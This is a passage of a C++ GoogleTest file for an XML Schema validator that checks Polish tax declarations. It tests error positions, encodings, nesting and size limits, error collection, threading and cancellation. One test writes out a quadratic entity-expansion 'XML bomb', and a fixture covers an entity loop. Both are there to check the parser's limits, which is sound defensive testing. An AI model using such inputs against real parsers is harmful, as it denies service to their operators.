#include <unistd.h>

#include <algorithm>
#include <atomic>
#include <chrono>
#include <thread>

#include <cstdio>
#include <fstream>
#include <memory>
#include <random>
#include <string>
#include <vector>

#include <gtest/gtest.h>

#include "TestEnvironment.h"

#include "HttpFixtureServer.h"
#include "XsdFixtures.h"
#include "runcontrol/RunControl.h"
#include "xsdvalidator/WildcardRows.h"
#include "xsdvalidator/XsdValidator.h"

namespace {

using namespace zv::xsd;
using zv::test::DeklaracjaSchemaText;
using zv::test::kDeklaracjaNs;
using zv::test::LocalDeklaracjaSchema;
using zv::test::XsdData;

// A failing add throws XsdError out of this helper, before a cache is returned; the Silence test
// relies on that.
std::shared_ptr<SchemaCache> CacheWith(const std::string& ns, const std::string& location) {
    auto cache = std::make_shared<SchemaCache>();
    cache->add(ns, location);
    return cache;
}

// The method's sequence: load without schemas, then attach and validate.
ParseError LoadThenValidate(const std::string& file, std::shared_ptr<SchemaCache> cache) {
    // With validateOnParse on and no schemas attached, load cannot validate yet, so the verdict
    // comes from validate() once the cache is set. The cache may be null when the document is
    // expected to fail before a schema matters, as the Silence test does with a malformed file.
    Document doc;
    doc.setAsync(false);
    doc.setValidateOnParse(true);
    doc.setResolveExternals(false);
    doc.load(file);
    doc.setSchemas(std::move(cache));
    return doc.validate();
}

// ---- documents against the local declaration schema -----------------------

struct DocumentCase {
    // Becomes the last part of the test's name, so it has to be unique and made of letters and
    // digits.
    const char* name;
    const char* file;
    std::int32_t code;
    // The line and the column count from 1 and the offset counts bytes from 0. A negative line
    // switches off the comparison of all three, which the entity cases use.
    int line, linepos, filepos;
    // A fragment looked for anywhere in the reason, so a case can leave out wording it does not
    // want to fix.
    const char* reasonPart;
    // A null pointer means that the source line is not compared.
    const char* srcText;
};

// Validity errors stand where the parser stood when the validator objected:
// at the ">" of a start tag, or just after the end tag whose content is at fault.
const DocumentCase kDocumentCases[] = {
    {"Valid", "valid.xml", code::Ok, 0, 0, 0, "", ""},
    {"WrongEnumeration", "wrong-enumeration.xml", code::SchemaInvalid, 3, 50, 146, "/Deklaracja/Naglowek/KodFormularza: wartość 'PIT-99' jest niedozwolona; dozwolona jest jedna z wartości: PIT-11, VAT-7",
     "  <Naglowek><KodFormularza>PIT-99</KodFormularza><Rok>2026</Rok></Naglowek>"},
    {"MissingElement", "missing-element.xml", code::SchemaInvalid, 3, 61, 157, "/Deklaracja/Naglowek: brakuje wymaganego elementu podrzędnego; oczekiwano: Rok",
     "  <Naglowek><KodFormularza>PIT-11</KodFormularza></Naglowek>"},
    {"PatternViolation", "pattern-violation.xml", code::SchemaInvalid, 4, 36, 208, "/Deklaracja/Podmiot/NIP: wartość '526-104-08-28' nie ma wymaganej postaci: ",
     "  <Podmiot><NIP>526-104-08-28</NIP><Nazwa>Spółka Żółć sp. z o.o.</Nazwa></Podmiot>"},
    {"ElementOutOfOrder", "out-of-order.xml", code::SchemaInvalid, 3, 11, 107, "/Deklaracja/Podmiot: element Podmiot nie może wystąpić w tym miejscu; oczekiwano tu: Naglowek",
     "  <Podmiot><NIP>5261040828</NIP><Nazwa>Spółka Żółć sp. z o.o.</Nazwa></Podmiot>"},
    // xs:unique is enforced while streaming.
    {"DuplicateUniqueKey", "duplicate-key.xml", code::SchemaInvalid, 6, 34, 328, "/Deklaracja/Pozycja[2]: wartość ['1'] powtarza się, a musi być niepowtarzalna (ograniczenie unique JedenNumerPozycji)",
     "  <Pozycja Nr=\"1\">99.99</Pozycja>"},
    // The column counts characters ("Żółć" before it), the offset bytes.
    {"Malformed", "malformed.xml", code::NotWellFormed, 4, 79, 257, "Znacznik zamykający </Podmot> nie pasuje do otwierającego <Podmiot> z linii 4",
     "  <Podmiot><NIP>5261040828</NIP><Nazwa>Spółka Żółć sp. z o.o.</Nazwa></Podmot>"},
    // A single-byte encoding and "\r\n" line ends: columns in characters,
    // the source line given back in UTF-8.
    {"Windows1250", "windows-1250.xml", code::SchemaInvalid, 4, 22, 237, "/Deklaracja/Podmiot/NIP: wartość '5261O40828' nie ma wymaganej postaci: ",
     "<NIP>5261O40828</NIP><Nazwa>Zakład Żółć</Nazwa></Podmiot><Pozycja Nr=\"1\">1.00</Pozycja></Deklaracja>"},
    // Lines ended by carriage returns alone count as lines.
    {"CarriageReturnLineEnds", "wrong-enumeration-cr.xml", code::SchemaInvalid, 3, 50, 146, "/Deklaracja/Naglowek/KodFormularza: wartość 'PIT-99' jest niedozwolona",
     "  <Naglowek><KodFormularza>PIT-99</KodFormularza><Rok>2026</Rok></Naglowek>"},
    // UTF-16: the offset counts bytes of the file (byte order mark included),
    // the column characters, and the source line comes back as UTF-8.
    {"Utf16", "wrong-enumeration-utf16.xml", code::SchemaInvalid, 3, 50, 2 + 2 * 147, "/Deklaracja/Naglowek/KodFormularza: wartość 'PIT-99' jest niedozwolona",
     "  <Naglowek><KodFormularza>PIT-99</KodFormularza><Rok>2026</Rok></Naglowek>"},
    // Entities that expand to too much text are said to be so, not a loop;
    // a real loop is called one.
    {"EntityExpansionIsBounded", "entity-expansion.xml", code::EntityLimit, -1, -1, -1, "encji", nullptr},
    {"EntityLoop", "entity-loop.xml", code::EntityLimit, -1, -1, -1, "Encje odwołują się do siebie w pętli", nullptr},
};

// The compiled schema cache is static and shared by the cases of the table, so the declaration
// schema is read once for the whole suite and not once for each document.
class DocumentValidation : public ::testing::TestWithParam<DocumentCase> {
protected:
    // Runs once before the first case. If the add throws here, cache_ stays null and the cases
    // have no schema to validate against.
    static void SetUpTestSuite() { cache_ = CacheWith(kDeklaracjaNs, LocalDeklaracjaSchema()); }
    // Drops the suite's reference when the last case is done; otherwise the cache would live until
    // static objects are destroyed, after the test run.
    static void TearDownTestSuite() { cache_.reset(); }
    static std::shared_ptr<SchemaCache> cache_;
};
// A static data member that is not inline needs this definition outside the class, or the program
// does not link.
std::shared_ptr<SchemaCache> DocumentValidation::cache_;

// One run per row of kDocumentCases. The code and the reason are checked in every case, the place
// and the source line only where the row gives them.
TEST_P(DocumentValidation, ReportsTheFirstErrorWithItsPlace) {
    const DocumentCase& c = GetParam();
    const ParseError e = LoadThenValidate(XsdData(c.file), cache_);
    // The reason is streamed into the failure output, because a wrong code alone does not tell
    // which error was found.
    EXPECT_EQ(e.errorCode, c.code) << e.reason;
    EXPECT_NE(e.reason.find(c.reasonPart), std::string::npos) << e.reason;
    if (c.line >= 0) {
        EXPECT_EQ(e.line, c.line);
        EXPECT_EQ(e.linepos, c.linepos);
        EXPECT_EQ(e.filepos, c.filepos);
    }
    if (c.srcText != nullptr) {
        EXPECT_EQ(e.srcText, c.srcText);
    }
}

// The instantiated cases run under the suite name Fixtures/DocumentValidation. The plain TESTs
// below use the name DocumentValidation without that prefix, so they form a separate suite, do not
// use this fixture class and have to build their own cache.
INSTANTIATE_TEST_SUITE_P(Fixtures, DocumentValidation, ::testing::ValuesIn(kDocumentCases),
                         [](const auto& param) { return std::string(param.param.name); });

TEST(DocumentValidation, SourceTextOfAOneLineDocumentIsCutAroundTheError) {
    const std::string path = ::testing::TempDir() + "/zv-one-line.xml";
    {
        // The inner block closes the stream, so the whole document is on disk before it is loaded.
        // The other generated files are written in the same way.
        std::ofstream out(path, std::ios::binary);
        out << "<Deklaracja xmlns=\"" << kDeklaracjaNs << "\"><Naglowek><KodFormularza>PIT-11</KodFormularza><Rok>2026</Rok>"
            << "</Naglowek><Podmiot><NIP>5261040828</NIP><Nazwa>x</Nazwa></Podmiot>";
        // No line break is written anywhere, so the source line is the whole document. Each of
        // these elements takes 29 characters plus the digits of its number, about 669000
        // characters for all 20000.
        for (int i = 1; i <= 20000; ++i) out << "<Pozycja Nr=\"" << i << "\">1.00</Pozycja>";
        // The comma makes this last amount invalid; the 20000 before it are valid, so the first
        // error stands near the very end of the line.
        out << "<Pozycja Nr=\"20001\">1,00</Pozycja></Deklaracja>";
    }
    const ParseError e = LoadThenValidate(path, CacheWith(kDeklaracjaNs, LocalDeklaracjaSchema()));
    std::remove(path.c_str());
    EXPECT_EQ(e.errorCode, code::SchemaInvalid);
    EXPECT_EQ(e.line, 1);
    // A loose lower bound, well under the roughly 669000 characters written before the bad
    // element. It proves that the column is counted over the whole line and not within the
    // shortened source text.
    EXPECT_GT(e.linepos, 500000);
    EXPECT_EQ(e.filepos + 1, e.linepos);  // ASCII, one line
    // The line is cut to a few hundred bytes, yet the next check needs the faulty element whole
    // inside the part that is kept.
    EXPECT_LE(e.srcText.size(), 400u);
    EXPECT_NE(e.srcText.find("<Pozycja Nr=\"20001\">1,00</Pozycja>"), std::string::npos) << e.srcText;
}

// One big entity referenced over and over grows quadratically, with no loop.
TEST(DocumentValidation, AQuadraticEntityBlowUpIsNotCalledALoop) {
    const std::string path = ::testing::TempDir() + "/zv-blow-up.xml";
    {
        std::ofstream out(path, std::ios::binary);
        // The entity's text is 100000 characters and holds no reference to another entity, so the
        // expansion cannot be circular.
        out << "<?xml version=\"1.0\"?>\n<!DOCTYPE Deklaracja [<!ENTITY firma \"" << std::string(100000, 'x') << "\">]>\n"
            << "<Deklaracja xmlns=\"" << kDeklaracjaNs << "\">\n  <Naglowek><KodFormularza>";
        // 700 references of 7 bytes add 4900 bytes to the file but stand for 70000000 characters
        // of text, which is what has to trip the limit.
        for (int i = 0; i < 700; ++i) out << "&firma;";
        out << "</KodFormularza><Rok>2026</Rok></Naglowek>\n</Deklaracja>\n";
    }
    const ParseError e = LoadThenValidate(path, CacheWith(kDeklaracjaNs, LocalDeklaracjaSchema()));
    std::remove(path.c_str());
    EXPECT_EQ(e.errorCode, code::EntityLimit) << e.reason;
    // Both wordings are checked: the English word must not show through from the parser's own
    // message, and the Polish text has to say outright that this is no loop.
    EXPECT_EQ(e.reason.find("loop"), std::string::npos) << e.reason;
    EXPECT_NE(e.reason.find("to nie jest pętla"), std::string::npos) << e.reason;
}

TEST(DocumentLoad, NestingIsAcceptedUpTo2048Levels) {
    // The first two depths stand on either side of the limit, so a limit moved by one fails the
    // test. The third shows that nesting far beyond it gives the same plain error.
    const struct {
        int depth;
        std::int32_t code;
        const char* reason;
    } cases[] = {{2048, code::Ok, ""}, {2049, code::NotWellFormed, "Zagnieżdżenie elementów przekracza dopuszczalne 2048 poziomów."},
                 {100000, code::NotWellFormed, "Zagnieżdżenie elementów przekracza dopuszczalne 2048 poziomów."}};
    for (const auto& c : cases) {
        SCOPED_TRACE(c.depth);
        const std::string path = ::testing::TempDir() + "/zv-deep.xml";
        {
            std::ofstream out(path, std::ios::binary);
            // The start tags are all written before the first end tag, so the elements sit inside
            // one another and the depth equals the count.
            for (int i = 0; i < c.depth; ++i) out << "<a>";
            for (int i = 0; i < c.depth; ++i) out << "</a>";
        }
        // No schemas are attached, so the limit is shown to belong to loading a document and not
        // to validating it.
        Document doc;
        doc.load(path);
        // The error is copied before the file is removed, so the checks below do not depend on the
        // file or on the document.
        const ParseError e = doc.parseError();
        std::remove(path.c_str());
        EXPECT_EQ(e.errorCode, c.code);
        // The whole text is compared here, not a fragment, so the number in the message is checked
        // together with the limit.
        EXPECT_EQ(e.reason, c.reason);
    }
}

// ---- a request following the pass -----------------------------------------

// With every error wanted, the pass goes on after the first validity error and
// lists each, in document order, with its place and the element's path as the
// document writes it; the first error's report stays what it is without.
TEST(DocumentValidation, EveryErrorIsListedWhenTheRequestCollectsThem) {
    const auto cache = CacheWith(kDeklaracjaNs, LocalDeklaracjaSchema());
    // This run comes before the RunControl exists and gives the reference: the report of the first
    // error when nothing is collected.
    const ParseError alone = LoadThenValidate(XsdData("several-errors.xml"), cache);

    zv::RunControl control;
    control.SetCollectErrors(true);
    // The Scope ties control to the runs made while it exists. It is declared after control, so it
    // is destroyed first and does not outlive what it points to.
    zv::RunControl::Scope scope(&control);
    const ParseError first = LoadThenValidate(XsdData("several-errors.xml"), cache);
    EXPECT_EQ(first.errorCode, code::SchemaInvalid);
    EXPECT_EQ(first.reason, alone.reason);
    EXPECT_EQ(first.line, alone.line);
    EXPECT_EQ(first.linepos, alone.linepos);
    EXPECT_EQ(first.filepos, alone.filepos);
    EXPECT_EQ(first.srcText, alone.srcText);
    // A pass that stopped at the first error would not have read the document to its end, so the
    // full percentage also shows that it went on.
    EXPECT_EQ(control.Percent(), 100);

    // This refers to the list held by control and is not a copy, so it is valid only while control
    // is.
    const std::vector<zv::FoundError>& found = control.Errors().Kept();
    // Asserted, not merely expected, because the lines below index both entries.
    ASSERT_EQ(found.size(), 2u);
    EXPECT_EQ(found[0].path, "/Deklaracja/Pozycja[2]");
    EXPECT_EQ(found[0].line, 6);
    // The first collected error and the returned ParseError describe the same finding, so their
    // line, column, offset and reason have to agree.
    EXPECT_EQ(found[0].line, first.line);
    EXPECT_EQ(found[0].column, first.linepos);
    EXPECT_EQ(found[0].offset, first.filepos);
    EXPECT_EQ(found[0].reason, first.reason);
    // The element as written, prefix included; same-named siblings counted by that name.
    EXPECT_EQ(found[1].path, "/Deklaracja/p:Pozycja");
    EXPECT_EQ(found[1].line, 8);
    // The second error is recognized by the value it quotes, which shows that the content of later
    // elements is still checked after the first fault.
    EXPECT_NE(found[1].reason.find("'2,00'"), std::string::npos) << found[1].reason;
}

// Same-named siblings are counted by name however many different names an
// element's children have and however far apart the repeats stand.
TEST(DocumentValidation, SiblingPositionsHoldAmongManyDifferentNames) {
    const std::string path = ::testing::TempDir() + "/zv-many-siblings-" + std::to_string(std::random_device{}()) + ".xml";
    {
        std::string names;
        // 150 different empty elements, c0 to c149, are written twice as siblings, so the count
        // kept for x or y has to survive many other names in between.
        for (int i = 0; i < 150; ++i) names += "<c" + std::to_string(i) + "/>";
        std::ofstream out(path, std::ios::binary);
        // Under r the x elements hold "no", 1 and "no", and the y elements 1 and "no". c7 occurs
        // once in each run of names, so the one with children is the third. Its own x children
        // hold "no", 1 and "no".
        out << "<r xmlns=\"urn:zv-siblings\"><y>1</y><x>no</x>" << names << "<x>1</x><y>no</y>" << names
            << "<c7><x>no</x><x>1</x><x>no</x></c7><x>no</x></r>";
    }
    const auto cache = CacheWith("urn:zv-siblings", XsdData("many-siblings.xsd"));
    zv::RunControl control;
    control.SetCollectErrors(true);
    zv::RunControl::Scope scope(&control);
    // The returned first error is ignored; the paths are read from what control collected.
    LoadThenValidate(path, cache);
    std::remove(path.c_str());

    std::vector<std::string> paths;
    for (const zv::FoundError& e : control.Errors().Kept()) paths.push_back(e.path);
    // An element without an earlier sibling of its name gets no number, even if more follow: the
    // first x is /r/x and the last /r/x[3]. Valid siblings count too, so the second faulty x
    // inside c7 is x[3], and the numbering inside c7 starts anew.
    EXPECT_EQ(paths, (std::vector<std::string>{"/r/x", "/r/y[2]", "/r/c7[3]/x", "/r/c7[3]/x[3]", "/r/x[3]"}));
}

// A document in UTF-8 is validated on a thread of its own, fed by the
// parser; one in a single-byte encoding on the parser's thread. With ASCII
// content both files have the same bytes after the declaration, so each
// must give the same errors, at the same places, in the same order: over
// many blocks of events, a text and an attribute value longer than a block,
// CDATA, and a malformation that ends it all.
TEST(DocumentValidation, TheErrorsDoNotDependOnWhichThreadValidates) {
    const auto cache = CacheWith(kDeklaracjaNs, LocalDeklaracjaSchema());
    // The encoding goes only into the declaration. Everything written after it is ASCII, which
    // both encodings store as the same bytes.
    const auto write = [](const std::string& path, const char* encoding) {
        std::ofstream out(path, std::ios::binary);
        out << "<?xml version=\"1.0\" encoding=\"" << encoding << "\"?>\n"
            << "<Deklaracja xmlns=\"" << kDeklaracjaNs << "\">\n"
            << "  <Naglowek><KodFormularza>PIT-11</KodFormularza><Rok>2026</Rok></Naglowek>\n"
            << "  <Podmiot><NIP>5261040828</NIP><Nazwa>" << std::string(400000, 'x') << "</Nazwa></Podmiot>\n";
        // Row i is on line i + 4, after the declaration and three lines of head, up to row 30000.
        // One more line is inserted there, so later rows are on line i + 5.
        for (int i = 1; i <= 60000; ++i) {
            // Every 7919th amount has a comma instead of a point. 60000 / 7919 gives 7, so seven
            // rows are invalid, spread widely over the file.
            out << "  <Pozycja Nr=\"" << i << "\">" << (i % 7919 == 0 ? "1,50" : "12.34") << "</Pozycja><!-- " << i << " -->\n";
            if (i == 30000) out << "  <Pozycja Nr=\"" << std::string(300000, '0') << "7\"><![CDATA[9.99]]></Pozycja>\n";
        }
        // The end tag does not match its start tag, which ends the pass here; the end tag of
        // Deklaracja after it is not reached.
        out << "  <Pozycja Nr=\"60001\">1.00</Pozycj>\n</Deklaracja>\n";
    };
    // Holds the results for one encoding: first and all come from a run that collects errors,
    // firstAlone from one that does not.
    struct Run {
        ParseError first;
        std::vector<zv::FoundError> all;
        ParseError firstAlone;
    };
    const auto run = [&](const char* encoding) {
        const std::string path = ::testing::TempDir() + "/zv-threads-" + encoding + "-" + std::to_string(getpid()) + ".xml";
        write(path, encoding);
        Run r;
        // Run before the Scope is set up, so that it stops collecting nothing and returns the
        // plain first error.
        r.firstAlone = LoadThenValidate(path, cache);
        zv::RunControl control;
        control.SetCollectErrors(true);
        zv::RunControl::Scope scope(&control);
        r.first = LoadThenValidate(path, cache);
        // Copied, because control is destroyed when this lambda returns.
        r.all = control.Errors().Kept();
        std::remove(path.c_str());
        return r;
    };
    // Both encoding names are five characters long, so the declarations have equal length and byte
    // offsets can be compared directly. A name of another length would shift every offset.
    const Run ownThread = run("UTF-8");
    const Run parserThread = run("CP852");

    // Equal sizes are required before the loop, which uses one index for both lists.
    ASSERT_EQ(ownThread.all.size(), parserThread.all.size());
    // Seven bad amounts and the final malformation account for eight entries, one each, so the row
    // with the 300000 zeros in Nr has to be reported as well.
    ASSERT_GE(ownThread.all.size(), 9u);
    for (std::size_t i = 0; i < ownThread.all.size(); ++i) {
        SCOPED_TRACE(i);
        EXPECT_EQ(ownThread.all[i].line, parserThread.all[i].line);
        EXPECT_EQ(ownThread.all[i].column, parserThread.all[i].column);
        EXPECT_EQ(ownThread.all[i].offset, parserThread.all[i].offset);
        EXPECT_EQ(ownThread.all[i].path, parserThread.all[i].path);
        EXPECT_EQ(ownThread.all[i].reason, parserThread.all[i].reason);
    }
    // Row 7919 is the first with a comma, and none of the rows before it is skipped in the count.
    EXPECT_EQ(ownThread.all.front().path, "/Deklaracja/Pozycja[7919]");
    EXPECT_EQ(ownThread.all.back().line, 60006);
    EXPECT_NE(ownThread.all.back().reason.find("Pozycj"), std::string::npos) << ownThread.all.back().reason;
    // Collecting must not change the first report, so the runs with and without it are compared
    // for each encoding. The line is 7919 + 4 = 7923.
    for (const Run* r : {&ownThread, &parserThread}) {
        EXPECT_EQ(r->first.errorCode, code::SchemaInvalid);
        EXPECT_EQ(r->firstAlone.reason, r->first.reason);
        EXPECT_EQ(r->firstAlone.filepos, r->first.filepos);
        EXPECT_EQ(r->first.line, 7923);
        EXPECT_EQ(r->first.filepos, ownThread.all.front().offset);
        EXPECT_EQ(r->first.srcText, "  <Pozycja Nr=\"7919\">1,50</Pozycja><!-- 7919 -->");
    }
}

// libxml2's validator checks the text of element-only, empty and nil
// elements piece by piece as the parser hands it over (each entity
// reference, comment, CDATA section and a few hundred bytes of a long text
// make a piece), and a simple value as a whole: every error stays, at its
// place, whichever thread validates and however long the text.
TEST(DocumentValidation, TextIsCheckedPieceByPieceWhereTheEngineDoesSo) {
    const auto cache = CacheWith("urn:zv-text", XsdData("text-pieces.xsd"));
    // Three million digits are far more than one piece of text, so the value reaches the validator
    // in many parts.
    const std::string digits(3000000, '7');
    // Captures by reference because the document uses digits several times and copying it would
    // cost megabytes. The line breaks matter: the expected errors below name the lines on which
    // these elements stand.
    const auto write = [&](const std::string& path, const char* encoding) {
        std::ofstream out(path, std::ios::binary);
        out << "<?xml version=\"1.0\" encoding=\"" << encoding << "\"?>\n"
            << "<r xmlns=\"urn:zv-text\" xmlns:xsi=\"http://www.w3.org/2001/XMLSchema-instance\">\n"
            << "<only>a&amp;b<!-- c -->c<x/>  <![CDATA[ ]]>  d&#65;</only>\n"
            << "<only>" << std::string(1000, ' ') << "<![CDATA[e]]>" << std::string(700, ' ') << "f</only>\n"
            << "<only>" << std::string(1000, 'g') << "</only>\n"
            << "<empty>  </empty>\n"
            << "<empty>h&lt;i</empty>\n"
            << "<nil xsi:nil=\"true\">j<!-- c -->k</nil>\n"
            << "<digits>" << digits << "<!-- c -->" << digits << "&#x37;<![CDATA[77]]>" << digits << "</digits>\n"
            << "<digits>" << digits << "&amp;" << digits << "</digits>\n"
            << "<short>ab<![CDATA[cd]]>e</short>\n"
            << "<short>ab<![CDATA[cd]]>ef</short>\n"
            << "<fixed>a&amp;b</fixed>\n"
            << "<fixed> a&amp;b</fixed>\n"
            << "<mixed>" << digits << "<x/>" << digits << "</mixed>\n"
            << "</r>\n";
    };
    // The part of a finding that is compared: the line, the element's path and the reason, or the
    // expected fragment of the reason.
    struct Found {
        long long line;
        std::string path;
        std::string reason;
        bool operator==(const Found& o) const { return line == o.line && path == o.path && reason == o.reason; }
    };
    // Repeats one entry, since an element that may hold no text gives one error for each offending
    // piece and these errors look alike.
    const auto expect = [](long long line, const std::string& path, const std::string& reason, int times) {
        return std::vector<Found>(static_cast<std::size_t>(times), Found{line, path, reason});
    };
    const std::string elementsOnly = "może zawierać tylko elementy podrzędne, bez tekstu";
    std::vector<Found> expected;
    // "a", "&", "b" and "c"; after <x/> the CDATA section, "  d" and "A"
    // (the element just ended is still named: the engine checks its end there).
    for (const auto& part : {expect(3, "/r/only", elementsOnly, 4), expect(3, "/r/only/x", elementsOnly, 3),
                             expect(4, "/r/only[2]", elementsOnly, 2), expect(5, "/r/only[3]", elementsOnly, 1),
                             expect(6, "/r/empty", "musi być pusty", 1), expect(7, "/r/empty[2]", "musi być pusty", 3),
                             expect(8, "/r/nil", "xsi:nil=\"true\" musi być pusty", 2),
                             expect(10, "/r/digits[2]", "nie ma wymaganej postaci", 1),
                             expect(12, "/r/short[2]", "tekst ma 6 znaków", 1),
                             expect(14, "/r/fixed[2]", "wartość ' a&b' różni się", 1)})
        expected.insert(expected.end(), part.begin(), part.end());
    const auto run = [&](const char* encoding) {
        // The process id keeps test programs that run side by side from writing the same file.
        const std::string path = ::testing::TempDir() + "/zv-pieces-" + encoding + "-" + std::to_string(getpid()) + ".xml";
        write(path, encoding);
        zv::RunControl control;
        control.SetCollectErrors(true);
        zv::RunControl::Scope scope(&control);
        LoadThenValidate(path, cache);
        std::remove(path.c_str());
        std::vector<Found> found;
        for (std::size_t i = 0; i < control.Errors().Kept().size(); ++i) {
            const zv::FoundError& e = control.Errors().Kept()[i];
            // The fragment of the reason expected at this place, when it is there.
            std::string reason = e.reason;
            // Swapping the full reason for the expected fragment lets the final comparison use
            // plain equality. If the fragment is not found, the full text stays and shows up in
            // the failure. The index check comes first, because more errors may be found than
            // expected.
            if (i < expected.size() && e.reason.find(expected[i].reason) != std::string::npos) reason = expected[i].reason;
            found.push_back({e.line, e.path, reason});
        }
        return found;
    };
    for (const char* encoding : {"UTF-8", "CP852"}) {
        SCOPED_TRACE(encoding);
        const std::vector<Found> found = run(encoding);
        // Stops here on a different count, since the loop reads both lists with one index and a
        // single extra error would shift all later entries.
        ASSERT_EQ(found.size(), expected.size());
        for (std::size_t i = 0; i < found.size(); ++i) {
            SCOPED_TRACE(i);
            EXPECT_EQ(found[i].line, expected[i].line);
            EXPECT_EQ(found[i].path, expected[i].path);
            EXPECT_EQ(found[i].reason, expected[i].reason);
        }
    }
}

// Texts, values and names of any size are well-formed (an attachment of
// 11 MB in base64 is an ordinary document); only nesting and entity text
// have limits.
TEST(DocumentLoad, NoSizeLimitOnATextAValueOrAName) {
    const std::string path = ::testing::TempDir() + "/zv-huge-" + std::to_string(getpid()) + ".xml";
    {
        // The name, the attribute value, the CDATA section and the processing instruction are each
        // larger than libxml2's default limits of 50000 bytes for a name and 10000000 for a text,
        // so the document loads only if those limits are lifted.
        const std::string name(60000, 'n');
        std::ofstream out(path, std::ios::binary);
        out << "<r xmlns=\"urn:zv-siblings\"><" << name << " a=\"" << std::string(10500000, 'A') << "\"><![CDATA["
            << std::string(11000000, 'B') << "]]></" << name << "><?pi " << std::string(10500000, 'C') << "?><x>1</x></r>";
    }
    const ParseError e = LoadThenValidate(path, CacheWith("urn:zv-siblings", XsdData("many-siblings.xsd")));
    std::remove(path.c_str());
    EXPECT_EQ(e.errorCode, code::Ok) << e.reason;
}

TEST(DocumentValidation, AStoppedRunEndsBetweenTwoReads) {
    const auto cache = CacheWith(kDeklaracjaNs, LocalDeklaracjaSchema());
    zv::RunControl control;
    // Cancelled before the run starts, so the outcome does not depend on timing: even a short,
    // valid document must end in RunCancelled and not in a verdict.
    control.Cancel();
    zv::RunControl::Scope scope(&control);
    EXPECT_THROW(LoadThenValidate(XsdData("valid.xml"), cache), zv::RunCancelled);
}

// A stop is noticed while the parser is inside one long text, with the
// validator on its own thread (UTF-8) or on the parser's (another encoding).
TEST(DocumentValidation, AStopIsNoticedInsideALongText) {
    const auto cache = CacheWith("urn:zv-text", XsdData("text-pieces.xsd"));
    for (const char* encoding : {"UTF-8", "CP852"}) {
        SCOPED_TRACE(encoding);
        const std::string path = ::testing::TempDir() + "/zv-long-text-" + encoding + "-" + std::to_string(getpid()) + ".xml";
        {
            std::ofstream out(path, std::ios::binary);
            // The document is one element with 60000000 digits, so there is no further tag at
            // which a stop could be noticed.
            out << "<?xml version=\"1.0\" encoding=\"" << encoding << "\"?>\n<r xmlns=\"urn:zv-text\"><digits>"
                << std::string(60000000, '7') << "</digits></r>\n";
        }
        zv::RunControl control;
        // Tells the stopper that the run is over. Without it the stopper would wait forever if the
        // run ended, or failed, before reaching 5 percent.
        std::atomic<bool> done{false};
        std::thread stopper([&] {
            while (!done.load() && control.Percent() < 5) std::this_thread::sleep_for(std::chrono::milliseconds(1));
            // Reached also when the run has already finished; the cancel then has no effect and
            // the test fails on the flag below.
            control.Cancel();
        });
        bool cancelled = false;
        {
            // The Scope ends with this block, before the stopper is joined and control goes away.
            zv::RunControl::Scope scope(&control);
            try {
                LoadThenValidate(path, cache);
            } catch (const zv::RunCancelled&) {
                cancelled = true;
            }
        }
        // Has to be set before the join, or the join could wait on a loop that is still waiting
        // for progress.
        done = true;
        stopper.join();
        std::remove(path.c_str());
        EXPECT_TRUE(cancelled);
        // The stop must have cut the text short: a run that read to the end and then threw would
        // show 100.
        EXPECT_LT(control.Percent(), 100);
    }
}

// ---- load, validate and their states ---------------------------------------

TEST(DocumentLoad, OutcomesAreReportedThroughTheParseErrorNotExceptions) {
    // Each block uses a fresh Document, so no state is carried from one outcome to the next, while
    // the compiled cache is shared.
    const auto cache = CacheWith(kDeklaracjaNs, LocalDeklaracjaSchema());
    {
        SCOPED_TRACE("a missing file");
        Document doc;
        EXPECT_FALSE(doc.load(XsdData("no-such.xml")));
        EXPECT_EQ(doc.parseError().errorCode, code::FileNotFound);
        EXPECT_NE(doc.parseError().reason.find("no-such.xml"), std::string::npos);
        doc.setSchemas(cache);
        // Attaching schemas does not hide the failed load: validate reports the load's error
        // instead of a schema error.
        EXPECT_EQ(doc.validate().errorCode, code::FileNotFound);
    }
    {
        SCOPED_TRACE("a malformed file: the load fails and validate repeats why");
        Document doc;
        EXPECT_FALSE(doc.load(XsdData("malformed.xml")));
        EXPECT_EQ(doc.parseError().errorCode, code::NotWellFormed);
        // The place is known as soon as the load fails, before any schema is attached.
        EXPECT_EQ(doc.parseError().line, 4);
        doc.setSchemas(cache);
        EXPECT_EQ(doc.validate().errorCode, code::NotWellFormed);
    }
    {
        SCOPED_TRACE("a well-formed but invalid file loads without schemas");
        Document doc;
        // Well-formedness is all that a load without schemas can judge, so a wrong value counts as
        // success until validate is called.
        EXPECT_TRUE(doc.load(XsdData("wrong-enumeration.xml")));
        EXPECT_EQ(doc.parseError().errorCode, code::Ok);
    }
    {
        SCOPED_TRACE("validate before any load");
        Document doc;
        doc.setSchemas(cache);
        // Having schemas is not enough; validate reports the missing document through its result
        // and does not throw.
        EXPECT_EQ(doc.validate().errorCode, code::NotLoaded);
    }
}

TEST(DocumentLoad, ValidatesDuringTheLoadWhenSchemasAreSetFirst) {
    const auto cache = CacheWith(kDeklaracjaNs, LocalDeklaracjaSchema());
    Document doc;
    // With the schemas set first, load itself returns the verdict. They stay attached, so the next
    // load on the same object is validated too.
    doc.setSchemas(cache);
    EXPECT_TRUE(doc.load(XsdData("valid.xml")));
    // validateOnParse was not set in this test, so this failure also shows that it is on by
    // default.
    EXPECT_FALSE(doc.load(XsdData("wrong-enumeration.xml")));
    EXPECT_EQ(doc.parseError().errorCode, code::SchemaInvalid);
    EXPECT_EQ(doc.parseError().line, 3);

    // With it off the same invalid file loads, although the schemas are still attached: load then
    // judges only whether the document is well-formed.
    doc.setValidateOnParse(false);
    EXPECT_TRUE(doc.load(XsdData("wrong-enumeration.xml")));
}

// A deferred load is read when validate runs: a file that changes in between
// is judged as it is then, and the load's outcome agrees with what validate saw.
TEST(DocumentLoad, DeferredLoadAndValidateAgree) {
    const std::string path = ::testing::TempDir() + "/zv-deferred.xml";
    // The stream is a temporary object, so the file is flushed and closed at the end of this
    // statement, before the load.
    std::ofstream(path, std::ios::binary) << zv::test::ReadText(XsdData("malformed.xml"));
    Document doc;
    // The result is not checked here, because the outcome of the load is settled only when the
    // document is read.
    doc.load(path);
    doc.setSchemas(CacheWith(kDeklaracjaNs, LocalDeklaracjaSchema()));
    EXPECT_EQ(doc.validate().errorCode, code::NotWellFormed);
    // Asked after validate, the stored error has to be the same one, so a caller may look at
    // either.
    EXPECT_EQ(doc.parseError().errorCode, code::NotWellFormed);
    // The file is removed only now, since validate may be the first call that reads it.
    std::remove(path.c_str());
}

TEST(DocumentValidate, ANamespaceWithoutSchemaGivesAnErrorCodeNotAnException) {
    const auto cache = CacheWith(kDeklaracjaNs, LocalDeklaracjaSchema());
    // The cache has a schema, but for another namespace, and the root element Wniosek has none.
